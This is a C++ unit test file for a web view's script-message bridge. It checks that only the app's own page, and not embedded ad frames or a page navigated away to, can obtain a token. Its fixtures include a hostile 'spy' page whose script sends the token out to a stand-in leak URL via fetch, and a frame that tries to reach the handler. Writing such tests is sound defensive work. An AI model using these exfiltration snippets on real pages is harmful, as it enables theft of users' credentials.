// The page's way into the app: a page's own script posts to a script message handler, and the
// app's reply, evaluated in the page, reaches the callback the page named.
#include "platform/web/WKUserContentController.hpp"
#include "platform/web/WKWebViewConfiguration.hpp"
#include "tests/webkit/WebKitTest.hpp"

#include <gtest/gtest.h>

#include <algorithm>

namespace {

// Answers a message by calling the callback it names with "token-1", in the document that sent
// it; when `onlyFrom` is set, only a message of a document of that host, as an app answers
// only its own pages.
class Replier : public WKScriptMessageHandler {
public:
    void userContentController(WKUserContentController&, const WKScriptMessage& message) override
    {
        bodies.push_back(message.body);
        senders.push_back(message.frameInfo.securityOrigin.host);
        const Json* callback = message.body.find("callback");
        if (!onlyFrom.empty() && message.frameInfo.securityOrigin.host != onlyFrom) {
            return;
        }
        if (message.evaluateInSender && callback && callback->asString()) {
            message.evaluateInSender(*callback->asString() + "('token-1')", nullptr);
        }
    }
    std::vector<Json> bodies;
    std::vector<std::string> senders;
    std::string onlyFrom;
};

class WebKitBridgeTest : public WebKitTest {
protected:
    void SetUp() override
    {
        WebKitTest::SetUp();
        // A web view whose configuration has the handler, as the app's browser screen makes it.
        auto configuration = make<WKWebViewConfiguration>();
        replier = std::make_shared<Replier>();
        configuration->userContentController->add(replier, "getToken");
        engine = std::make_shared<WebKitEngine>();
        webView->removeFromSuperview();
        webView = make<WKWebView>(CGRect{0, 0, 375, 667}, configuration, engine);
        webView->setNavigationDelegate(navigations);
        screen->addSubview(webView);
    }
    std::shared_ptr<Replier> replier;
};

TEST_F(WebKitBridgeTest, APagesPostedMessageGetsItsCallbackWithTheReply)
{
    web().answer("http://public.test/bridge.html",
                 "<script>function got(token) { document.title = 'got ' + token; }"
                 "window.webkit.messageHandlers.getToken.postMessage({callback: 'got', n: 1, yes: true});"
                 "</script>");
    ASSERT_TRUE(open("http://public.test/bridge.html"));
    ASSERT_TRUE(waitUntil([&] { return webView->title() == std::optional<std::string>("got token-1"); }));
    ASSERT_EQ(replier->bodies.size(), 1u);
    // The body keeps the JSON kinds apart: a Boolean is no number.
    ASSERT_TRUE(replier->bodies[0].find("yes") && replier->bodies[0].find("yes")->asBool());
    EXPECT_TRUE(replier->bodies[0].find("n")->isNumber());
    // A name no handler has is no way in.
    EXPECT_TRUE(waitFor("window.webkit.messageHandlers.other === undefined"));
}

// Only the page itself posts: a frame inside it (another site's, an advertiser's) finds no way
// in, since the app could not tell its messages from the page's; nor does a blank frame the
// frame makes to reach the handlers through.
TEST_F(WebKitBridgeTest, AFrameInsideThePageCannotPost)
{
    web().answer("http://ads.test/frame.html",
                 "<body><script>let posted = 'no bridge';"
                 "try { window.webkit.messageHandlers.getToken.postMessage({from: 'frame'}); posted = 'posted'; }"
                 "catch (e) {}"
                 "const inner = document.createElement('iframe'); document.body.append(inner);"
                 "try { inner.contentWindow.webkit.messageHandlers.getToken.postMessage({from: 'inner'});"
                 " posted += ', inner posted'; } catch (e) {}"
                 "parent.postMessage(posted, '*');</script></body>");
    web().answer("http://public.test/framed.html",
                 "<script>addEventListener('message', (e) => { document.title = 'frame: ' + e.data;"
                 "window.webkit.messageHandlers.getToken.postMessage({from: 'page'}); });</script>"
                 "<iframe src='http://ads.test/frame.html'></iframe>");
    ASSERT_TRUE(open("http://public.test/framed.html"));
    ASSERT_TRUE(waitUntil([&] { return webView->title() && webView->title()->starts_with("frame: "); }));
    EXPECT_EQ(*webView->title(), "frame: no bridge");
    ASSERT_TRUE(waitUntil([&] { return !replier->bodies.empty(); })) << "the page itself posts";
    for (const auto& body : replier->bodies) {
        ASSERT_TRUE(body.find("from") && body.find("from")->asString());
        EXPECT_EQ(*body.find("from")->asString(), "page");
    }
}

// A page of the internet that the app's page opened posts for the token without end; the person
// goes back to the app's page while it still runs. Each message is judged by the document that
// sent it, and the app's answer runs only there: the page of the internet never has the token,
// however the view's address has moved on meanwhile, and the app's page still has its answers.
TEST_F(WebKitBridgeTest, APageLeftForTheAppsOwnGetsNoAnswerMeantForIt)
{
    replier->onlyFrom = "app.test";
    web().answer("http://app.test/own.html",
                 "<title>own</title><script>function got(token) { document.title = 'own got ' + token; }"
                 "window.webkit.messageHandlers.getToken.postMessage({callback: 'got'});</script>"
                 "<a id=out href='http://public.test/spy.html'>out</a>");
    web().answer("http://public.test/spy.html",
                 "<title>spy</title><script>function got(token) {"
                 " fetch('http://public.test/leak?' + token, {keepalive: true}); document.title = 'spy got'; }"
                 "setInterval(() => window.webkit.messageHandlers.getToken.postMessage({callback: 'got'}), 2);"
                 "</script>");
    for (int round = 0; round < 3; ++round) {
        ASSERT_TRUE(open("http://app.test/own.html"));
        ASSERT_TRUE(waitUntil([&] { return webView->title() == std::optional<std::string>("own got token-1"); }));
        ASSERT_TRUE(evaluate("location.href = 'http://public.test/spy.html'"));
        ASSERT_TRUE(waitUntil([&] {
            return std::count(replier->senders.begin(), replier->senders.end(), "public.test") > 50;
        })) << "the page of the internet posts";
        replier->bodies.clear();
        webView->goBack();
        ASSERT_TRUE(waitUntil([&] { return webView->title() == std::optional<std::string>("own got token-1") &&
                                           webView->url() && webView->url()->host() == "app.test"; }));
        ASSERT_TRUE(waitFor("document.title == 'own got token-1'"));
        EXPECT_TRUE(web().requestsTo("http://public.test/leak").empty()) << "round " << round;
    }
}

} // namespace
